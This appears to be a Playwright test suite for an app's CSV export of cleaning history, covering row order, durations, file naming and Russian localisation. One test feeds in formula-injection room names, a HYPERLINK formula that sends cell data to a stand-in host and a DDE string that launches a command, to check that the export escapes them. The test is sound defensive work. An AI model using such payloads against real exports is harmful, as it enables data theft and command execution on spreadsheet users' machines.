/*
 * Checks the CSV export of the history screen in a browser. Each test seeds a database and opens
 * the history tab; where there is something to export, exportHistory taps the button, saves the
 * download and parses it into records, which the test compares with the seeded data. The clock is
 * frozen and the zone set for all tests, since the file name carries the current date. The first
 * test also holds the file against the entries on screen.
 */
import { readFile } from 'node:fs/promises';
import { Page, expect, test } from '@playwright/test';
import { SeedCleaning, SeedRoom, openAppWith, seedStatements } from './support/database';
import { readCsv } from '../src/testing/read-csv';

// Tuesday 5 March 2024, 10:00 in Berlin.
const NOW = new Date('2024-03-05T10:00:00+01:00');

test.use({ timezoneId: 'Europe/Berlin' });

test.beforeEach(async ({ page }) => {
  await page.clock.setFixedTime(NOW);
});

/**
 * Ids must run 1, 2, 3 in array order, because the expected rows look a name up as ROOMS[roomId -
 * 1]. The quotes and the comma in the second name need escaping in CSV. The third room is deleted,
 * yet its cleanings still belong in the export.
 */
const ROOMS: SeedRoom[] = [
  { id: 1, name: 'Kitchen', typeId: 3, cleanlinessAt: '2024-03-01 09:00:00' },
  { id: 2, name: 'Bath "blue", upstairs', typeId: 4, cleanlinessAt: '2024-03-01 09:00:00' },
  { id: 3, name: 'Old study', typeId: 2, cleanlinessAt: '2024-02-01 09:00:00', deleted: true },
];

/** 30 finished cleanings, more than the list reads at once, and two that are no history. */
const CLEANINGS: SeedCleaning[] = [
  ...Array.from({ length: 30 }, (_, i) => ({
    roomId: (i % 3) + 1,
    startedAt: `2024-02-${String(i + 1 < 30 ? i + 1 : 29).padStart(2, '0')} ${String(8 + (i % 12)).padStart(2, '0')}:15:00`,
    cleaning: 600 + i * 61,
    break: i % 4 === 0 ? 0 : 30 * i,
  })),
  { roomId: 1, startedAt: '2024-03-04 09:00:00', cleaning: 60, statusId: 90 },
  { roomId: 1, startedAt: '2024-03-05 09:30:00', cleaning: 0, statusId: 20 },
];

const screen = (page: Page) => page.locator('app-history');
const entries = (page: Page) => screen(page).locator('ion-item-sliding.cleaning');
const exportButton = (page: Page, name = 'Export the history as a CSV file') =>
  screen(page).getByRole('button', { name });

/** Taps the export action and reads the downloaded file back. */
async function exportHistory(page: Page, buttonName?: string) {
  // The wait starts before the tap and is awaited after it; begun later, it could miss the
  // download.
  const downloading = page.waitForEvent('download');
  await exportButton(page, buttonName).click();
  const download = await downloading;
  const path = test.info().outputPath(download.suggestedFilename());
  await download.saveAs(path);
  const text = await readFile(path, 'utf8');
  // The file has to start with a byte order mark. It is cut off before parsing, or it would stick
  // to the first header cell.
  expect(text.charCodeAt(0)).toBe(0xfeff);
  return { name: download.suggestedFilename(), records: readCsv(text.slice(1)) };
}

/** "01:05:03" or "20:00" as the list shows a duration, in seconds. */
const seconds = (clock: string) =>
  clock.split(':').reduce((total, part) => total * 60 + Number(part), 0);

test.describe('history export', () => {
  test('downloads every finished cleaning as CSV, newest first, as the list shows them', async ({
    page,
  }) => {
    await openAppWith(page, seedStatements(ROOMS, CLEANINGS), '/tabs/history');
    await expect(entries(page)).toHaveCount(25);

    const { name, records } = await exportHistory(page);

    expect(name).toBe('Cleaning history 2024-03-05.csv');
    const [header, ...rows] = records;
    expect(header).toEqual(['Room', 'Start', 'End', 'Cleaning time', 'Break time']);
    // The whole history, not only the part the list has read so far.
    expect(rows).toHaveLength(30);

    const names = await entries(page).locator('.area-name').allInnerTexts();
    // The text ends in the clock, as in "Cleaning 20:00". Both sides are turned into seconds
    // because the list drops the hours of a short duration and the file keeps them: "20:00" and
    // "00:20:00" are both 1200.
    const cleaningTimes = await entries(page).locator('.cleaning-time').allInnerTexts();
    const breakTimes = await entries(page).locator('.break-time').allInnerTexts();
    rows.slice(0, 25).forEach(([room, , , cleaning, pause], i) => {
      expect(room).toBe(names[i]);
      expect(seconds(cleaning)).toBe(seconds(cleaningTimes[i].split(' ').at(-1)!));
      expect(seconds(pause)).toBe(seconds(breakTimes[i].split(' ').at(-1)!));
    });

    // Each row against what was stored, the oldest last.
    const expected = CLEANINGS.slice(0, 30)
      .map(({ roomId, startedAt, cleaning, break: pause = 0 }) => {
        // The added Z has the stored text read as UTC, and toISOString writes UTC back, so the
        // machine's time zone cannot shift the result. For i = 1, 09:15:00 plus 661 s of cleaning
        // and 30 s of break ends at 09:26:31.
        const end = new Date(
          Date.parse(startedAt.replace(' ', 'T') + 'Z') + (cleaning + pause) * 1000,
        );
        const clock = (s: number) =>
          [Math.floor(s / 3600), Math.floor(s / 60) % 60, s % 60]
            .map((n) => String(n).padStart(2, '0'))
            .join(':');
        return [
          ROOMS[roomId - 1].name,
          startedAt,
          end.toISOString().slice(0, 19).replace('T', ' '),
          clock(cleaning),
          clock(pause),
        ];
      })
      .reverse();
    // Reversing the seeds gives newest first because their starts strictly rise: the last two
    // share 29 February but begin at 12:15 and 13:15.
    expect(rows).toEqual(expected);
  });

  test('a room name that a spreadsheet would run as a formula comes back as text, a quote in front', async ({
    page,
  }) => {
    const names = [
      '=HYPERLINK("http://x.test/?"&A2,"Kitchen")',
      "=cmd|' /C calc'!A0",
      '+1',
      '-2+3',
      '@SUM(A1:A9)',
      '\tTab',
      'Kitchen = 2',
    ];
    const rooms = names.map((name, i) => ({
      id: i + 1,
      name,
      cleanlinessAt: '2024-03-01 09:00:00',
    }));
    // Starts rise with the index, so the reversed names match the order of the export.
    const cleanings = names.map((_, i) => ({
      roomId: i + 1,
      startedAt: `2024-03-0${i + 1 > 4 ? 4 : i + 1} ${String(10 + i)}:00:00`,
      cleaning: 600,
    }));
    await openAppWith(page, seedStatements(rooms, cleanings), '/tabs/history');
    await expect(entries(page)).toHaveCount(names.length);

    const { records } = await exportHistory(page);

    // "Kitchen = 2" has its equals sign inside, not in front, so it must come back without the
    // added quote.
    expect(records.slice(1).map((record) => record[0])).toEqual(
      names.map((name) => (name === 'Kitchen = 2' ? name : "'" + name)).reverse(),
    );
  });

  test('with no finished cleaning the export cannot be started', async ({ page }) => {
    // From index 30 on there are just the two cleanings that are no history.
    await openAppWith(page, seedStatements(ROOMS, CLEANINGS.slice(30)), '/tabs/history');
    await expect(screen(page).locator('page-message')).toBeVisible();

    await expect(exportButton(page)).toBeDisabled();
  });

  test.describe('in Russian', () => {
    test.use({ locale: 'ru-RU' });

    test('the header and the file name are Russian, the room names come back whole', async ({
      page,
    }) => {
      // Cleanings 28 and 29 belong to rooms 2 and 3, and the two after them are not listed. That
      // leaves two entries, with the deleted room first because it started later.
      await openAppWith(page, seedStatements(ROOMS, CLEANINGS.slice(28)), '/tabs/history');
      await expect(entries(page)).toHaveCount(2);

      const { name, records } = await exportHistory(page, 'Выгрузить историю в файл CSV');

      expect(name).toBe('История уборок 2024-03-05.csv');
      expect(records.map((record) => record[0])).toEqual([
        'Комната',
        'Old study',
        'Bath "blue", upstairs',
      ]);
      expect(records[0]).toEqual(['Комната', 'Начало', 'Конец', 'Время уборки', 'Время перерывов']);
    });
  });
});
